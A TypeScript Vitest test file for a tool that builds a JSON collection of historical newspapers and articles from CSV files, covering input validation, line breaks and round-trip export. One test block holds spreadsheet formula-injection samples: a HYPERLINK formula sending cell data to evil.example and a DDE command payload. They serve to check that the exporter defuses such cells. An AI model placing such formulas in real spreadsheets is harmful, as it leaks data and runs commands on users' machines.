import { existsSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { basename, join } from 'node:path';
import { parse } from 'csv-parse/sync';
import { describe, expect, it } from 'vitest';
import { buildFromCsv, buildFromCsvFiles } from './build.ts';
import { articlesCsv, newspapersCsv } from './csv-write.ts';
import { buildDocument } from './document.ts';
import { formatProblem } from './problems.ts';

const fixtures = join(import.meta.dirname, 'fixtures');
const fixture = (name: string): string => readFileSync(join(fixtures, name), 'utf8');
const bytes = (text: string): Uint8Array => new TextEncoder().encode(text);

/** Every pair of files built here, read again from disk at the end of this file. */
const built: [Uint8Array, Uint8Array][] = [];

function build(newspapers: string | Uint8Array, articles: string | Uint8Array) {
  const files: [Uint8Array, Uint8Array] = [
    typeof newspapers === 'string' ? bytes(newspapers) : newspapers,
    typeof articles === 'string' ? bytes(articles) : articles,
  ];
  built.push(files);
  return buildFromCsv(
    { file: 'journaux.csv', bytes: files[0] },
    { file: 'articles.csv', bytes: files[1] },
  );
}

describe('building the fixture collection', () => {
  const result = build(fixture('journaux.csv'), fixture('articles.csv'));

  it('gives exactly the stored fixture document', () => {
    expect(result.problems).toEqual([]);
    expect(result.document?.text).toBe(fixture('journaux.json'));
  });

  it('keeps names exactly and turns every text line break into CR', () => {
    const doc = JSON.parse(result.document?.text ?? '');
    const [titles, texts] = doc.dml;
    const names = titles.params.map((row: unknown[]) => row[1]);
    expect(names).toContain('Ervanger Wochenblatt\t');
    expect(names).toContain('Le Patriote de\nMontrejoux');
    expect(names).toContain('The Continental Herald ');
    expect(names).toContain('La Gazette "du soir", édition d\'Ervanges');
    expect(titles.params.map((row: unknown[]) => row[0])).toEqual([3, 1, 2, 4, 5, 6, 7, 8, 9]);
    const bodies: string[] = texts.params.map((row: unknown[]) => row[1]);
    expect(bodies.some((t) => t.includes('\n'))).toBe(false);
    expect(bodies[1]).toBe('À Éclaron, l’église "Saint-Aubin" a sonné.\rÇa et là, des flammes.');
    expect(bodies[5]).toBe(
      'The old mill at Ervanges, so dear to English visitors.\r\rIt is for sale.',
    );
    expect(texts.params[0]).toEqual(['1836/03/12', expect.stringContaining('« Au feu ! »'), 3]);
  });

  it('exports CSV files that build the same document again', () => {
    const again = build(newspapersCsv(result.newspapers), articlesCsv(result.articles));
    expect(again.problems).toEqual([]);
    expect(again.document?.text).toBe(result.document?.text);
  });

  it('accepts a byte-order mark and CR-only records', () => {
    const crOnly = (text: string) => '\ufeff' + text.replace(/\r?\n/g, '\r');
    const titles =
      'codejournal,nomjournal,trijournal,langue\n1,Le Petit Ervangeois,Petit Ervangeois,FR\n';
    const again = build(crOnly(titles), crOnly('date,codejournal,texte\n1900/01/01,1,"a\nb"\n'));
    expect(again.problems).toEqual([]);
    expect(again.articles).toEqual([{ date: '1900/01/01', texte: 'a\rb', codejournal: 1 }]);
  });
});

describe('refused inputs', () => {
  const TITLES =
    'codejournal,nomjournal,trijournal,langue\n1,Le Petit Ervangeois,Petit Ervangeois,FR\n';
  const TEXTS_HEAD = 'date,codejournal,texte\n';

  it.each([
    [
      'day above 31',
      TITLES,
      '1900/01/32,1,x',
      'articles.csv:2: date is not a valid YYYY/MM/DD: "1900/01/32"',
    ],
    [
      'month above 12',
      TITLES,
      '1900/13/01,1,x',
      'articles.csv:2: date is not a valid YYYY/MM/DD: "1900/13/01"',
    ],
    [
      'day 00',
      TITLES,
      '1900/01/00,1,x',
      'articles.csv:2: date is not a valid YYYY/MM/DD: "1900/01/00"',
    ],
    [
      'month 00',
      TITLES,
      '1900/00/01,1,x',
      'articles.csv:2: date is not a valid YYYY/MM/DD: "1900/00/01"',
    ],
    [
      'no leading zero',
      TITLES,
      '1900/1/01,1,x',
      'articles.csv:2: date is not a valid YYYY/MM/DD: "1900/1/01"',
    ],
    [
      'unknown newspaper',
      TITLES,
      '1900/01/01,2,x',
      'articles.csv:2: codejournal names no newspaper: "2"',
    ],
    [
      'code not a number',
      TITLES,
      '1900/01/01,un,x',
      'articles.csv:2: codejournal names no newspaper: "un"',
    ],
    ['empty text', TITLES, '1900/01/01,1,""', 'articles.csv:2: empty texte: ""'],
    ['blank text', TITLES, '1900/01/01,1,"\r\n "', 'articles.csv:2: empty texte: "\\r\\n "'],
    [
      'missing field',
      TITLES,
      '1900/01/01,1',
      'articles.csv:2: expected 3 fields, found 2: "1900/01/01,1"',
    ],
    [
      'duplicate code',
      TITLES + '1,Autre,Autre,FR\n',
      '1900/01/01,1,x',
      'journaux.csv:3: duplicate codejournal: "1"',
    ],
    [
      'language outside the five',
      'codejournal,nomjournal,trijournal,langue\n1,El Eco,Eco,ES\n',
      '1900/01/01,1,x',
      'journaux.csv:2: langue is not one of FR, DE, EN, PL, IT: "ES"',
    ],
    [
      'lower-case language',
      'codejournal,nomjournal,trijournal,langue\n1,Le Journal,Journal,fr\n',
      '1900/01/01,1,x',
      'journaux.csv:2: langue is not one of FR, DE, EN, PL, IT: "fr"',
    ],
    [
      'code zero',
      'codejournal,nomjournal,trijournal,langue\n0,Le Journal,Journal,FR\n',
      '',
      'journaux.csv:2: codejournal is not a whole number from 1: "0"',
    ],
    [
      'wrong header',
      'code,nom,tri,langue\n1,Le Journal,Journal,FR\n',
      '',
      'journaux.csv:1: header row should name the columns codejournal,nomjournal,trijournal,langue: "code,nom,tri,langue"',
    ],
  ])('%s', (_, titles, article, expected) => {
    const result = build(titles, TEXTS_HEAD + article + '\n');
    expect(result.problems.map(formatProblem)).toEqual([expected]);
    expect(result.document).toBeUndefined();
  });

  it('reports invalid UTF-8 with its line', () => {
    const bad = new Uint8Array([...bytes(TEXTS_HEAD + '1900/01/01,1,caf'), 0xe9, ...bytes('\n')]);
    const result = build(TITLES, bad);
    expect(result.problems.map(formatProblem)).toEqual([
      'articles.csv:2: not valid UTF-8: "1900/01/01,1,caf\uFFFD"',
    ]);
    expect(result.document).toBeUndefined();
  });

  it('reports unbalanced quotes with the line', () => {
    const result = build(TITLES, TEXTS_HEAD + '1900/01/01,1,"bon"\n1900/01/02,1,"mal"x\n');
    expect(result.problems).toHaveLength(1);
    expect(formatProblem(result.problems[0]!)).toMatch(/^articles\.csv:3: unreadable CSV/);
  });

  it('reports every problem of both files at once, each on the first line of its record', () => {
    const titles = TITLES + '1,Doublon,Doublon,FR\n2,Il Corriere,Il Corriere,ITA\n';
    const texts =
      TEXTS_HEAD +
      '1900/01/01,1,"deux\nlignes"\n1900/02/30,9,""\n\n1900/02/29,1,ok\n1900/1/1,1,x\n';
    expect(build(titles, texts).problems.map(formatProblem)).toEqual([
      'journaux.csv:3: duplicate codejournal: "1"',
      'journaux.csv:4: langue is not one of FR, DE, EN, PL, IT: "ITA"',
      'articles.csv:4: codejournal names no newspaper: "9"',
      'articles.csv:4: empty texte: ""',
      'articles.csv:7: date is not a valid YYYY/MM/DD: "1900/1/1"',
    ]);
  });
});

describe('line breaks that change from one record to the next', () => {
  const TITLES = 'codejournal,nomjournal,trijournal,langue\r\n1,Le Journal,Journal,FR\n';

  it.each([
    [
      'an LF header and CRLF records',
      'date,codejournal,texte\n1900/01/01,1,un\r\n1900/01/02,1,"deux"\r\n',
    ],
    [
      'a CRLF header and LF records',
      'date,codejournal,texte\r\n1900/01/01,1,un\n1900/01/02,1,"deux"\n',
    ],
    ['all three in turn', 'date,codejournal,texte\r1900/01/01,1,un\r\n\n1900/01/02,1,"deux"\n'],
  ])('reads %s as they look, with no CR kept', (_, texts) => {
    const result = build(TITLES, texts);
    expect(result.problems).toEqual([]);
    expect(result.articles.map((a) => a.texte)).toEqual(['un', 'deux']);
  });

  it('places bad UTF-8 on its line, each CRLF counted once', () => {
    const texts = new Uint8Array([
      ...bytes('date,codejournal,texte\r\n1900/01/01,1,"a\r\nb"\r\n1900/01/02,1,caf'),
      0xe9,
      ...bytes('\r\n1900/01/03,1,x\r\n'),
    ]);
    expect(build(TITLES, texts).problems.map(formatProblem)).toEqual([
      'articles.csv:4: not valid UTF-8: "1900/01/02,1,caf\uFFFD"',
    ]);
  });

  it('places unreadable CSV on the first line of its record, CRLF inside quotes counted once', () => {
    const texts =
      'date,codejournal,texte\r\n1900/01/01,1,"a\r\nb\r\nc"\r\n1900/01/02,1,x\r\n1900/01/03,1,"mal"x\r\n';
    const [problem, ...more] = build(TITLES, texts).problems.map(formatProblem);
    expect(more).toEqual([]);
    expect(problem).toMatch(
      /^articles\.csv:6: unreadable CSV: Invalid Closing Quote: got "x" instead/,
    );
  });
});

describe('codes past the whole numbers that JSON holds exactly', () => {
  it('refuses them in both files, so no article attaches to a code rounded alike', () => {
    const titles =
      'codejournal,nomjournal,trijournal,langue\n9007199254740991,Le Grand,Grand,FR\n9007199254740993,Le Rond,Rond,FR\n';
    const texts =
      'date,codejournal,texte\n1900/01/01,9007199254740991,a\n1900/01/02,9007199254740992,b\n';
    const result = build(titles, texts);
    expect(result.problems.map(formatProblem)).toEqual([
      'journaux.csv:3: codejournal is above 9007199254740991, the largest code kept exactly: "9007199254740993"',
      'articles.csv:3: codejournal is above 9007199254740991, the largest code kept exactly: "9007199254740992"',
    ]);
    expect(result.articles).toEqual([
      { date: '1900/01/01', texte: 'a', codejournal: 9007199254740991 },
    ]);
  });
});

describe('a NUL character, where the app would take the text to end', () => {
  it('is refused in names and texts, at its line and character', () => {
    const titles =
      'codejournal,nomjournal,trijournal,langue\n1,Le Journal,Journal,FR\n2,"Le\0Nul",Nul\0,FR\n';
    const texts = 'date,codejournal,texte\n1900/01/01,1,"le moulin\0 a brûlé"\n1900/01/02,1,sain\n';
    const result = build(titles, texts);
    expect(result.problems.map(formatProblem)).toEqual([
      'journaux.csv:3: nomjournal holds a NUL character (character 3): "Le\\u0000Nul"',
      'journaux.csv:3: trijournal holds a NUL character (character 4): "Nul\\u0000"',
      'articles.csv:2: texte holds a NUL character (character 10): "le moulin\\u0000 a brûlé"',
    ]);
    expect(result.newspapers.map((n) => n.codejournal)).toEqual([1]);
    expect(result.articles.map((a) => a.texte)).toEqual(['sain']);
  });
});

describe('names and texts that a spreadsheet would run as formulas', () => {
  const risky = [
    '=HYPERLINK("http://evil.example/?"&A1,"Cliquer")',
    "=cmd|'/C calc'!A0",
    '+33 1 23 45 67',
    '-2 degrés',
    '@SUM(A1:A9)',
    '\tTabulé',
    '\rLigne vide avant',
    '\uFF1D1+1',
    "'Tis the mill",
    "''deux apostrophes",
    "'=déjà marqué",
    "'",
    'Le Petit Ervangeois',
  ];
  const newspapers = risky.map((name, i) => ({
    codejournal: i + 1,
    nomjournal: name,
    trijournal: name,
    langue: 'FR',
  }));
  const articles = risky.map((texte, i) => ({ date: '1900/01/01', texte, codejournal: i + 1 }));

  it('are exported as cells that start as text, and build the same document back', () => {
    const titles = newspapersCsv(newspapers);
    const texts = articlesCsv(articles);
    const cells: string[] = [...parse(titles), ...parse(texts)].flat();
    expect(cells.filter((c) => /^[=+\-@\t\r\n\uFF1D\uFF0B\uFF0D\uFF20]/.test(c))).toEqual([]);
    expect(cells).toContain("'=cmd|'/C calc'!A0");
    expect(cells).toContain("'''deux apostrophes");
    expect(cells).toContain("'Tis the mill");
    const again = build(titles, texts);
    expect(again.problems).toEqual([]);
    expect(again.document?.text).toBe(buildDocument(newspapers, articles).text);
  });

  it('drop only an apostrophe that marks such a cell when read', () => {
    const titles = "codejournal,nomjournal,trijournal,langue\n1,'Tis the mill,'-Moulin,FR\n";
    const texts = "date,codejournal,texte\n1900/01/01,1,'@moulin\n1900/01/02,1,'Tis\n";
    const result = build(titles, texts);
    expect(result.newspapers.map((n) => [n.nomjournal, n.trijournal])).toEqual([
      ["'Tis the mill", '-Moulin'],
    ]);
    expect(result.articles.map((a) => a.texte)).toEqual(['@moulin', "'Tis"]);
  });
});

describe('the same files read from disk, as the command line reads them', () => {
  // Pieces of a few bytes put every line break, quote and multi-byte character across two of them.
  it.each([1, 2, 7, 64 * 1024])(
    'in pieces of %i bytes give the problems and the document read from memory',
    async (pieceBytes) => {
      expect(built.length).toBeGreaterThan(20);
      const dir = mkdtempSync(join(tmpdir(), 'chronelle-build-'));
      try {
        const journaux = join(dir, 'journaux.csv');
        const articles = join(dir, 'articles.csv');
        const out = join(dir, 'journaux.json');
        for (const [n, a] of built) {
          writeFileSync(journaux, n);
          writeFileSync(articles, a);
          rmSync(out, { force: true });
          const memory = buildFromCsv(
            { file: 'journaux.csv', bytes: n },
            { file: 'articles.csv', bytes: a },
          );
          const disk = await buildFromCsvFiles(journaux, articles, out, undefined, pieceBytes);
          const named = disk.problems.map((p) => ({ ...p, file: basename(p.file) }));
          expect(named).toEqual(memory.problems);
          expect(existsSync(out) ? readFileSync(out, 'utf8') : undefined).toBe(
            memory.document?.text,
          );
        }
      } finally {
        rmSync(dir, { recursive: true, force: true });
      }
    },
  );
});
